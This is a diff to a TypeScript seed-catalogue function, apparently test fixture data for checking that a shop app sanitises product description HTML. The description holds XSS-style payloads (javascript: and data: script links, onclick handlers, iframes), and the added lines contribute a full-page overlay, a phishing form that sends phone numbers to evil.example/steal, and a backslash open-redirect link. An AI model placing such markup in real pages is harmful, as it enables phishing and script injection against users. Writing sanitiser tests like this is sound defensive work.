@@ -333,7 +333,12 @@ export function seedCatalogue(): SeedCatalogue {
       + '<p><a href="javascript:window.__descriptionRan = true">点我</a> <a href="https://example.com/tea">产地介绍</a></p>'
       + '<iframe src="https://example.com"></iframe><object data="/static/products/tea-1.svg"></object><embed src="/static/products/tea-1.svg">'
       + '<a href="data:text/html,<script>window.__descriptionRan=true</script>">数据链接</a>'
-      + '<p onclick="window.__descriptionRan = true">冲泡建议：95℃沸水，首泡洗茶。</p>',
+      + '<p onclick="window.__descriptionRan = true">冲泡建议：95℃沸水，首泡洗茶。</p>'
+      // A layer that would cover the whole app, a form of its own, and links that would take over the app's page.
+      + '<div data-layer style="position:fixed;inset:0;z-index:99999;background:rgba(192,24,47,0.3)">整页遮罩</div>'
+      + '<form action="https://evil.example/steal"><input name="phone" placeholder="输入手机号领红包"><button type="submit">领取红包</button></form>'
+      + '<p><a href="/\\evil.example/x">反斜杠链接</a> <a href="/pages/order/confirm?items=%5B%7B%22sku_id%22%3A1%2C%22quantity%22%3A99%7D%5D">站内下单</a>'
+      + ' <a href="#/pages/product/detail?id=1&amp;from=description">看看葡萄</a></p>',
   }))
   addSkus(6, [{ specs: {}, specs_text: '', price: 268, stock: 30, image: '' }])
   // 7: no SKU at all.
